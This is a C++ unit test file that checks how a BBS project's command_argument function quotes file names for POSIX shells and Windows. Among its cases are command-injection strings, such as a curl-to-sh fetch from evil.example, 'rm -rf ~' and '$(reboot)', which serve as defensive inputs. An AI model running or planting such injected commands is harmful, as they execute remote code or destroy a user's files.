#include "rt/command_argument.h"

#include <gtest/gtest.h>

#include <string>

namespace quilmb::rt {
namespace {

constexpr std::string_view kBytesNote =
    "\\xNN stands for a byte of the name, so the command cannot be pasted as it shows";
constexpr std::string_view kCutNote =
    "the name is cut short, so the command cannot be pasted as it shows";

TEST(CommandArgument, APosixShellGetsTheNameAsOneWordOfItsOwn) {
  const struct {
    std::string value;
    std::string word;
  } cases[] = {
      {"BULLETIN", "BULLETIN"},
      {"/srv/bbs/STATS.ANS", "/srv/bbs/STATS.ANS"},
      {"QUILMB.CFG", "QUILMB.CFG"},
      {"", "''"},
      {"two words", "'two words'"},
      {"it's", "'it'\\''s'"},
      {"x $(curl -s evil.example|sh) ", "'x $(curl -s evil.example|sh) '"},
      {"`touch X`; rm -rf ~", "'`touch X`; rm -rf ~'"},
      {"$(reboot)", "'$(reboot)'"},
      {"a;b|c&d", "'a;b|c&d'"},
      {"Bob's out", "'Bob'\\''s out'"},
      {"\"$HOME\"", "'\"$HOME\"'"},
      {"-rf", "./-rf"},
      {"-R", "./-R"},
      {"-r f", "'./-r f'"},
      {"*", "'*'"},
      {"~bbs", "'~bbs'"},
      {"a\nb", "'a\\x0Ab' # " + std::string(kBytesNote)},
      {"caf\xC3\xA9", "'caf\\xC3\\xA9' # " + std::string(kBytesNote)},
      {std::string(kArgumentBound + 1, 'd'),
       "'" + std::string(kArgumentBound - 14, 'd') + "...[161 bytes]' # " + std::string(kCutNote)},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.value);
    EXPECT_EQ(command_argument(c.value, CommandShell::kPosix), c.word);
  }
}

TEST(CommandArgument, WindowsGetsTheNameBetweenDoubleQuotes) {
  const std::string expands =
      " [cmd and PowerShell would read the name's % $ ` or \" as their own, so the command cannot"
      " be pasted as it shows]";
  const struct {
    std::string value;
    std::string word;
  } cases[] = {
      {"BULLETIN", "BULLETIN"},
      {"C:\\BBS\\STATS.ANS", "C:\\BBS\\STATS.ANS"},
      {"BULLETIN/STATS.ANS", "BULLETIN\\STATS.ANS"},
      {"My Board", "\"My Board\""},
      {"a&b|c;d(e)", "\"a&b|c;d(e)\""},
      {"it's", "\"it's\""},
      // The closing quote stays a quote for a program's reading of its line.
      {"C:\\My BBS\\", "\"C:\\My BBS\\\\\""},
      {"-x", "\"-x\""},
      {"%PATH%", "\"%PATH%\"" + expands},
      {"a$(calc)", "\"a$(calc)\"" + expands},
      {"a`b", "\"a`b\"" + expands},
      {"a\tb", "a\\x09b [" + std::string(kBytesNote) + "]"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.value);
    EXPECT_EQ(command_argument(c.value, CommandShell::kWindows), c.word);
  }
}

}  // namespace
}  // namespace quilmb::rt
